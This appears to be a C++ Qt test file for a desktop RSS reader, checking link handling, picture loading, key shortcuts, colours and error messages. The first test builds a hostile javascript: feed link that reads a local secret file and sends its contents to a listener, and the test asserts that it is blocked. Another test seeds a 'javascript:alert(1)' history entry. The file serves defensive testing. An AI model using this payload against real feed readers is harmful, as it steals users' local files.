// Reading in the desktop program with the feeds an attacker writes and the pictures a reader
// expects: addresses from feeds open only when they are web addresses, web pictures show (and
// stay away when the user says so), and the window's keys work while a page holds the keyboard.
#include <QBuffer>
#include <QComboBox>
#include <QDesktopServices>
#include <QDir>
#include <QImage>
#include <QSettings>
#include <QTextBlock>
#include <QTextBrowser>
#include <QTextCursor>
#include <QTextDocument>
#include <algorithm>
#include <fstream>
#include <memory>
#include <mutex>
#include <sstream>

#include "app/look/colour_scheme.h"
#include "app/look/theme_colours.h"
#include "app/pages/html_sanitizer.h"
#include "app/settings/settings_store_keys.h"
#include "desktop_fixture.h"
#include "desktop_opens.h"
#include "platform/icons.h"
#include "ui/browser_addresses.h"
#include "ui/group_view.h"

namespace quillhaven {
namespace {

using namespace std::chrono_literals;

std::string Png() {
  QImage picture(12, 9, QImage::Format_RGB32);
  picture.fill(Qt::darkGreen);
  QByteArray bytes;
  QBuffer buffer(&bytes);
  picture.save(&buffer, "PNG");
  return bytes.toStdString();
}

class ReadingTest : public test::DesktopTest {
 protected:
  ReadingTest() {
    m_listener.HandleOthers([log = m_log](const httplib::Request& request, httplib::Response&) {
      const std::lock_guard lock(log->mutex);
      log->heard.push_back(request.path);
    });
    m_server.HandleOthers(
        [log = m_log](const httplib::Request& request, httplib::Response& response) {
          log->Served(request.path);
          if (request.path.ends_with(".png")) {
            response.set_content(Png(), "image/png");
          } else {
            response.set_content("<html><title>Site</title><body><p>Die Seite</p></body></html>",
                                 "text/html");
          }
        });
  }

  void ServeFeed(const std::string& path, const std::string& channelLink,
                 const std::vector<std::pair<std::string, std::string>>& items) {
    std::string rss = "<rss version=\"2.0\"><channel><title>T</title><link>" +
                      EscapeHtml(channelLink) + "</link>";
    int guid = 0;
    for (const auto& [link, description] : items) {
      rss += "<item><title>Item " + std::to_string(guid) + "</title><guid>g" +
             std::to_string(guid) + "</guid><link>" + EscapeHtml(link) + "</link><description>" +
             EscapeHtml(description) + "</description></item>";
      ++guid;
    }
    rss += "</channel></rss>";
    m_server.Handle(
        path, [log = m_log, rss](const httplib::Request& request, httplib::Response& response) {
          log->Served(request.path);
          response.set_content(rss, "application/rss+xml");
        });
  }

  // Starts over one feed, activates the window as a click would, and refreshes the feed with F5
  // pressed in the tree.
  void StartAndRefresh(const std::string& path, const std::function<void(Settings&)>& adjust = {}) {
    WriteConfiguration(
        [&](GroupList& groups) {
          AddGroup(groups, "G", {{"News", m_server.Url(path)}});
        },
        adjust);
    StartWithFeedSelected();
    Press(Qt::Key_F5);
    ASSERT_TRUE(QTest::qWaitFor([&] { return FeedRecord().Unread > 0 && WaitForIdle(); }, 10000));
  }
  // Starts, makes the window active as a window manager would and clicks the first feed.
  void StartWithFeedSelected() {
    Start();
    Window()->activateWindow();
    ASSERT_TRUE(QTest::qWaitForWindowActive(Window()));
    ClickFeed();
  }
  QTreeWidgetItem* FeedNode() const { return Root()->child(0)->child(0); }
  Feed FeedRecord() const { return Model().Locked()->settings.groups[0].Feeds[0]; }
  void ClickFeed() {
    QTreeWidget* tree = TreeWidget();
    QTest::mouseClick(tree->viewport(), Qt::LeftButton, {},
                      tree->visualItemRect(FeedNode()).center());
  }
  std::vector<std::string> Heard() {
    const std::lock_guard lock(m_log->mutex);
    return m_log->heard;
  }
  int Served(const std::string& prefix) {
    const std::lock_guard lock(m_log->mutex);
    return static_cast<int>(
        std::count_if(m_log->served.begin(), m_log->served.end(),
                      [&](const std::string& path) { return path.starts_with(prefix); }));
  }

  // What the servers were asked for; shared with their threads, which outlive this fixture's own
  // members.
  struct RequestLog {
    std::mutex mutex;
    std::vector<std::string> heard;
    std::vector<std::string> served;
    void Served(const std::string& path) {
      const std::lock_guard lock(mutex);
      served.push_back(path);
    }
  };
  std::shared_ptr<RequestLog> m_log = std::make_shared<RequestLog>();
  test::LoopbackServer m_listener;
};

TEST_F(ReadingTest, AHostileFeedOpensNoLocalFileRunsNoScriptAndLeavesNothingInTheHistory) {
  test::TempFolder secrets;
  std::ofstream(secrets / "secret.txt") << "QHSECRET\n";
  const std::string exfiltrate =
      "javascript:(function(){var x=new XMLHttpRequest();x.open('GET','file://" +
      secrets.Path().string() + "/secret.txt',false);x.send();new Image().src='" +
      m_listener.Url("/leak?d=") + "'+encodeURIComponent(x.responseText);})()";
  ServeFeed("/hostile.xml", exfiltrate,
            {{"file://" + secrets.Path().string() + "/", ""}, {exfiltrate, ""}});
  // Without the preview, selecting the feed opens its first row by itself.
  StartAndRefresh("/hostile.xml", [](Settings& settings) { settings.ShowPreview = 0; });
  ClickFeed();
  CViewRight1& list = Window()->ArticleList();
  ASSERT_TRUE(QTest::qWaitFor([&] { return list.SelectedRows().size() == 1; }, 10000));
  ASSERT_TRUE(WaitForPage("Item 0")) << PageText().toStdString();
  EXPECT_EQ(PageUrl(), GeneratedPageUrl()) << "the item's page, not the folder's listing";

  list.setFocus(Qt::MouseFocusReason);
  Press(Qt::Key_Down);
  ASSERT_TRUE(WaitForPage("Item 1")) << PageText().toStdString();
  Press(Qt::Key_W, Qt::ControlModifier);  // the feed's web site: the script address
  QTest::qWait(1500);
  EXPECT_EQ(PageUrl(), GeneratedPageUrl());
  EXPECT_TRUE(Heard().empty()) << Heard().front();
  EXPECT_FALSE(PageText().contains("QHSECRET"));
  EXPECT_EQ(Window()->Browser().AddressBox()->count(), 0);

  Stop();
  const std::ifstream saved(m_data / kConfigFileName);
  std::stringstream text;
  text << saved.rdbuf();
  EXPECT_EQ(text.str().find("BrowserHistory"), std::string::npos) << text.str();
}

TEST_F(ReadingTest, AScriptAddressInTheSavedHistoryIsDroppedOnLoad) {
  WriteConfiguration(
      [](GroupList& groups) { AddGroup(groups, "G", {}); },
      [](Settings& settings) {
        settings.HistoryUrls = {"javascript:alert(1)", "http://example.invalid/",
                                "data:text/html,x"};
        // Visits of the future, so that no age limit prunes them.
        settings.HistoryTimes = {"2099-01-01 10:00", "2099-01-01 10:00", "2099-01-01 10:00"};
      });
  Start();
  QComboBox* box = Window()->Browser().AddressBox();
  ASSERT_EQ(box->count(), 1);
  EXPECT_EQ(box->itemText(0), "http://example.invalid/");
  EXPECT_EQ(Model().Locked()->settings.HistoryUrls,
            std::vector<std::string>{"http://example.invalid/"});
}

TEST_F(ReadingTest, ThePreviewShowsWebPicturesAndOnesRelativeToTheItemsLink) {
  ServeFeed("/pictures.xml", m_server.Url("/"),
            {{m_server.Url("/dir/a.html"),
              "<p>Absolut <img src=\"" + m_server.Url("/pic.png") + "\"></p>"},
             {m_server.Url("/dir/b.html"), "<p>Relativ <img src=\"rel.png\"></p>"}});
  StartAndRefresh("/pictures.xml");
  ASSERT_TRUE(WaitForPage("Feed Vorschau")) << PageText().toStdString();
  // Both shown, the relative one from beside the item's own page.
  for (const char* source : {"/pic.png", "/dir/rel.png"}) {
    SCOPED_TRACE(source);
    const QString picture = QString("document.querySelector('img[src=\"%1\"]').naturalWidth")
                                .arg(ToQt(m_server.Url(source)));
    EXPECT_TRUE(QTest::qWaitFor([&] { return Evaluate(picture).toInt() == 12; }, 10000));
  }
  EXPECT_EQ(Served("/pic.png"), 1);
  EXPECT_EQ(Served("/dir/rel.png"), 1);
}

TEST_F(ReadingTest, AFeedFromOutThereFetchesNoPictureFromTheLocalNetwork) {
  // Its items came in an earlier refresh; its address is out there, its pictures name loopback.
  std::string fileName;
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"News", "https://feeds.example.invalid/rss"}});
    fileName = groups[0].Feeds[0].FileName;
  });
  CFeedContent stored;
  FeedItem item;
  item.title = "Item";
  item.link = "https://feeds.example.invalid/1.html";
  item.description = "<p>Bild <img src=\"" + m_server.Url("/pic.png") + "\"></p>";
  stored.items.push_back(item);
  ASSERT_EQ(WriteStoreFile(m_data / fileName, stored, "News", Log(m_data.Path())), 1);

  StartWithFeedSelected();
  ASSERT_TRUE(WaitForPage("Bild")) << PageText().toStdString();
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return Evaluate("document.readyState").toString() == "complete"; }, 10000));
  EXPECT_EQ(Served("/pic.png"), 0);
  // In its place the program's picture, which names the address.
  EXPECT_EQ(Evaluate("document.querySelector('img[title]').title").toString().toStdString(),
            m_server.Url("/pic.png"));
}

TEST_F(ReadingTest, WithRemotePicturesOffNoPictureIsRequested) {
  QSettings().setValue(settings_store::kLoadRemotePictures, "false");
  ServeFeed(
      "/pictures.xml", m_server.Url("/"),
      {{m_server.Url("/a.html"), "<p>Absolut <img src=\"" + m_server.Url("/pic.png") + "\"></p>"}});
  StartAndRefresh("/pictures.xml");
  ASSERT_TRUE(WaitForPage("Feed Vorschau")) << PageText().toStdString();
  // Complete: every picture of the page was asked for by then.
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return Evaluate("document.readyState").toString() == "complete"; }, 10000));
  EXPECT_EQ(Served("/pic.png"), 0);
  // In its place a picture of the program's own, which names the address.
  EXPECT_EQ(Evaluate("document.querySelector('img[title]').title").toString().toStdString(),
            m_server.Url("/pic.png"));
  EXPECT_GT(Evaluate("document.querySelector('img[title]').naturalWidth").toInt(), 0);
}

TEST_F(ReadingTest, TheWindowsKeysWorkWhileThePageHoldsTheKeyboard) {
  ServeFeed("/keys.xml", m_server.Url("/site.html"), {{"", "<p>Beschreibung</p>"}});
  StartAndRefresh("/keys.xml");
  ASSERT_TRUE(WaitForPage("Feed Vorschau"));
  const int fetched = Served("/keys.xml");

  // An item page: F5 refreshes, Ctrl+W opens the feed's web site.
  Window()->ArticleList().SelectRow(0);
  ASSERT_TRUE(WaitForPage("Beschreibung"));
  GiveThePageTheKeyboard();
  Press(Qt::Key_F5);
  EXPECT_TRUE(
      QTest::qWaitFor([&] { return Served("/keys.xml") > fetched && WaitForIdle(); }, 10000));
  GiveThePageTheKeyboard();
  Press(Qt::Key_W, Qt::ControlModifier);
  ASSERT_TRUE(WaitForPage("Die Seite")) << PageText().toStdString();

  // A web page: F5 again, then Ctrl+Q ends the program.
  GiveThePageTheKeyboard();
  Press(Qt::Key_F5);
  EXPECT_TRUE(QTest::qWaitFor([&] { return Served("/keys.xml") > fetched + 1; }, 10000));
  ASSERT_TRUE(WaitForIdle());
  GiveThePageTheKeyboard();
  Press(Qt::Key_Q, Qt::ControlModifier);
  EXPECT_TRUE(QTest::qWaitFor([&] { return !Window()->isVisible(); }, 5000));
}

// The pages take their colours from the settings each time one is shown: after a change of colours
// the item page shown again and the welcome page made again have the new ones.
TEST_F(ReadingTest, PagesTakeTheSettingsColoursAndFollowAChange) {
  m_server.Handle("/colours.xml", [](const httplib::Request&, httplib::Response& response) {
    response.set_content(
        "<rss version=\"2.0\"><channel><title>T</title><link>https://news.example/</link>"
        "<item><title>Item 0</title><guid>g0</guid><author>Erika</author>"
        "<pubDate>Mon, 14 Dec 2026 10:00:00 GMT</pubDate>"
        "<description>&lt;p&gt;Beschreibung&lt;/p&gt;</description>"
        "<enclosure url=\"https://news.example/a.mp3\" type=\"audio/mpeg\" length=\"1\"/>"
        "</item></channel></rss>",
        "application/rss+xml");
  });
  StartAndRefresh("/colours.xml");
  ASSERT_TRUE(WaitForPage("Feed Vorschau")) << PageText().toStdString();
  const auto css = [](Rgb colour) {
    return QString("rgb(%1, %2, %3)").arg(colour.Red).arg(colour.Green).arg(colour.Blue);
  };
  const auto style = [&](const char* selector, const char* property) {
    return Evaluate(
               QString("getComputedStyle(document.querySelector('%1')).%2").arg(selector, property))
        .toString();
  };
  const PageColours blue = DefaultPageColours();
  EXPECT_EQ(style("body", "backgroundColor"), css(blue.Background));

  Window()->ArticleList().SelectRow(0);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] {
        const QString text = PageText();
        return text.contains("Beschreibung") && !text.contains("Feed Vorschau");
      },
      15000));
  EXPECT_EQ(style(".byline", "color"), css(blue.Byline));
  EXPECT_TRUE(style("h2", "fontFamily").endsWith("sans-serif"))
      << style("h2", "fontFamily").toStdString();
  // The attachment picture comes from the program's own pictures.
  EXPECT_TRUE(QTest::qWaitFor(
      [&] { return Evaluate("document.querySelector('img.attachment').naturalWidth").toInt() > 0; },
      10000));

  const ColourScheme* dark = FindColourScheme(kDarkScheme);
  ASSERT_NE(dark, nullptr);
  {
    const auto m = Model().Locked();
    m->settings.ColorBackground = PackedFromRgb(dark->Background);
    m->settings.ColorEffect = PackedFromRgb(dark->Effect);
  }
  const PageColours dunkel = DerivePageColours(dark->Background, dark->Effect);
  Window()->RedisplayPage();
  EXPECT_TRUE(QTest::qWaitFor(
      [&] { return style("body", "backgroundColor") == css(dunkel.Background); }, 10000))
      << style("body", "backgroundColor").toStdString();
  EXPECT_EQ(style(".byline", "color"), css(dunkel.Byline));

  auto* welcome = Window()->findChild<QTextBrowser*>();
  ASSERT_NE(welcome, nullptr);
  EXPECT_FALSE(welcome->toHtml().contains(ToQt(CssHex(dunkel.Background))));
  Window()->RetextAll();
  EXPECT_TRUE(welcome->toHtml().contains(ToQt(CssHex(dunkel.Background))));
}

// Takes the addresses handed to the desktop, so no real program starts.
TEST_F(ReadingTest, OpenInTheExternalBrowserFollowsOneRuleInTheMenuAndOnTheToolbar) {
  test::DesktopOpens desktop;
  ServeFeed("/external.xml", m_server.Url("/site.html"), {{"", "<p>Beschreibung</p>"}});
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"News", m_server.Url("/external.xml")}});
  });
  Start();
  QAction* menu = Window()->Actions().Action(kCmdOpenExternal);
  QAction* button = Window()->Actions().BrowserButton(kCmdOpenExternal);
  // The page's text may show before it has finished loading, which is what the rule waits for.
  const auto same = [&](bool enabled) {
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
          Window()->Actions().Update();
          return menu->isEnabled() == enabled;
        },
        10000));
    EXPECT_EQ(button->isEnabled(), menu->isEnabled());
  };
  same(false);  // no page yet
  ClickFeed();
  Run(kCmdRefresh);
  ASSERT_TRUE(WaitForIdle());
  ClickFeed();
  ASSERT_TRUE(WaitForPage("Feed Vorschau"));
  same(true);

  // The generated page goes out as a copy in the cache folder.
  QTest::mouseClick(Window()->Browser().Toolbar()->widgetForAction(button), Qt::LeftButton);
  ASSERT_EQ(desktop.urls.size(), 1u);
  EXPECT_EQ(desktop.urls[0],
            QUrl::fromLocalFile(ToQt((Model().GetFolders().cache / "feed.html").string())));

  // A web page goes out by its address; the menu runs the same command.
  Run(kCmdFeedWebSite);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return Window()->Browser().CurrentAddress() == ToQt(m_server.Url("/site.html")); },
      10000));
  same(true);
  menu->trigger();
  ASSERT_EQ(desktop.urls.size(), 2u);
  EXPECT_EQ(desktop.urls[1], QUrl(ToQt(m_server.Url("/site.html"))));
}

TEST_F(ReadingTest, TheWelcomePagesLinkReachesTheDesktopThroughTheSchemeCheck) {
  test::DesktopOpens desktop;
  WriteConfiguration([](GroupList& groups) { AddGroup(groups, "G", {}); });
  Start();
  auto* welcome = Window()->findChild<QTextBrowser*>();
  ASSERT_NE(welcome, nullptr);
  ASSERT_TRUE(QTest::qWaitForWindowExposed(welcome));
  // The first link of the page, clicked where it is drawn.
  QTextCursor link(welcome->document());
  for (QTextBlock block = welcome->document()->begin(); block.isValid() && link.position() == 0;
       block = block.next()) {
    for (auto fragment = block.begin(); !fragment.atEnd(); ++fragment) {
      if (fragment.fragment().charFormat().isAnchor()) {
        link.setPosition(fragment.fragment().position() + 1);
        break;
      }
    }
  }
  ASSERT_GT(link.position(), 0) << "the welcome page has no link";
  QTest::mouseClick(welcome->viewport(), Qt::LeftButton, {}, welcome->cursorRect(link).center());
  ASSERT_EQ(desktop.urls.size(), 1u);
  EXPECT_EQ(desktop.urls[0].scheme(), "https");
}

// F5 on the selected feed: the refresh redraws the feed's label once, with its new count.
TEST_F(ReadingTest, RefreshingTheSelectedFeedRedrawsItsLabelOnce) {
  ServeFeed("/once.xml", m_server.Url("/site.html"), {{"", "<p>Eins</p>"}, {"", "<p>Zwei</p>"}});
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"News", m_server.Url("/once.xml")}});
  });
  StartWithFeedSelected();
  ASSERT_TRUE(WaitForIdle());
  const int before = Window()->Tree().LabelRedrawCount();

  Press(Qt::Key_F5);
  // The run's last word: every call of the run before it has been carried out.
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return Window()->StatusText() == "Der RSS Feed News hat 2 neue Nachricht(en)."; },
      10000))
      << Window()->StatusText().toStdString();

  EXPECT_EQ(FeedNode()->text(0), "News (2)");
  EXPECT_EQ(Window()->Tree().LabelRedrawCount() - before, 1);
}

// F5 on a group shown in the group view: the tree's label and the group view's picture of its
// feed both follow the new count, each redrawing itself when the refresh finishes the feed.
TEST_F(ReadingTest, RefreshingAShownGroupRedrawsItsViewAndTheFeedsLabel) {
  ServeFeed("/group.xml", m_server.Url("/site.html"), {{"", "<p>Eins</p>"}});
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"News", m_server.Url("/group.xml")}});
  });
  Start();
  Window()->activateWindow();
  ASSERT_TRUE(QTest::qWaitForWindowActive(Window()));
  QTreeWidget* tree = TreeWidget();
  QTest::mouseClick(tree->viewport(), Qt::LeftButton, {},
                    tree->visualItemRect(Root()->child(0)).center());
  auto* groupView = Window()->findChild<CViewGroup*>();
  ASSERT_NE(groupView, nullptr);
  ASSERT_TRUE(
      QTest::qWaitFor([&] { return groupView->isVisible() && groupView->count() == 1; }, 5000));
  const auto picture = [](const QListWidgetItem* entry) {
    return entry->icon().pixmap(48, 48).toImage();
  };
  const QImage withPage = ProgramIcon("folder-page-48").pixmap(48, 48).toImage();
  ASSERT_NE(picture(groupView->item(0)), withPage) << "nothing unread yet";

  Press(Qt::Key_F5);
  ASSERT_TRUE(QTest::qWaitFor([&] { return FeedNode()->text(0) == "News (1)"; }, 10000))
      << FeedNode()->text(0).toStdString();
  ASSERT_TRUE(groupView->isVisible());
  ASSERT_EQ(groupView->count(), 1);
  EXPECT_EQ(picture(groupView->item(0)), withPage);
}

// A feed that fails says why in the user's language: in the tree's tooltip, on its page, and in
// the status line of a refresh of many feeds.
TEST_F(ReadingTest, AFailedFeedSaysWhyInTheTooltipOnItsPageAndInTheStatusLine) {
  m_server.Handle("/gone.xml", [](const httplib::Request&, httplib::Response& response) {
    response.status = 404;
  });
  std::string refused;
  int refusedPort = 0;
  {
    test::LoopbackServer closed;
    refused = closed.Url("/feed.xml");
    refusedPort = closed.Port();
  }
  const std::string gone = m_server.Url("/gone.xml");
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"Weg", gone}, {"Zu", refused}});
  });
  StartWithFeedSelected();
  ASSERT_TRUE(WaitForIdle());

  Press(Qt::Key_F5);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return FeedNode()->toolTip(0).contains(test::German(kTextFailedDownload)); }, 10000));
  EXPECT_EQ(FeedNode()->toolTip(0),
            QString::fromStdString(gone) + "\nDownload fehlgeschlagen (HTTP 404)");
  EXPECT_TRUE(WaitForPage(
      "Dieser Feed konnte nicht aktualisiert werden: Download fehlgeschlagen (HTTP 404)"))
      << PageText().toStdString();
  ASSERT_TRUE(WaitForIdle());

  Select(Root());
  Press(Qt::Key_F5);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return Root()->child(0)->child(1)->toolTip(0).contains("keine Verbindung"); }, 10000));
  EXPECT_EQ(Root()->child(0)->child(1)->toolTip(0),
            QString::fromStdString(refused + "\nDownload fehlgeschlagen (keine Verbindung zu " +
                                   "127.0.0.1:" + std::to_string(refusedPort) + ")"));
  EXPECT_TRUE(QTest::qWaitFor(
      [&] {
        return Window()->StatusText() ==
               "0 von 2 RSS Feeds erfolgreich aktualisiert. Sie haben 0 neue Nachricht(en). "
               "Nicht aktualisiert: Weg, Zu";
      },
      10000))
      << Window()->StatusText().toStdString();
}

// The same in English, with the shipped language file chosen.
TEST_F(ReadingTest, AFailedFeedSaysWhyInEnglishWithTheEnglishLanguage) {
  m_server.Handle("/gone.xml", [](const httplib::Request&, httplib::Response& response) {
    response.status = 404;
  });
  QSettings().setValue(settings_store::kLanguage, "en-en.lng");
  WriteConfiguration([&](GroupList& groups) {
    AddGroup(groups, "G", {{"Gone", m_server.Url("/gone.xml")}});
  });
  StartWithFeedSelected();
  ASSERT_TRUE(WaitForIdle());

  Press(Qt::Key_F5);
  ASSERT_TRUE(QTest::qWaitFor(
      [&] { return FeedNode()->toolTip(0).endsWith("\ndownload failed (HTTP 404)"); }, 10000));
  EXPECT_TRUE(WaitForPage("This feed could not be refreshed: download failed (HTTP 404)"))
      << PageText().toStdString();
}

}  // namespace
}  // namespace quillhaven
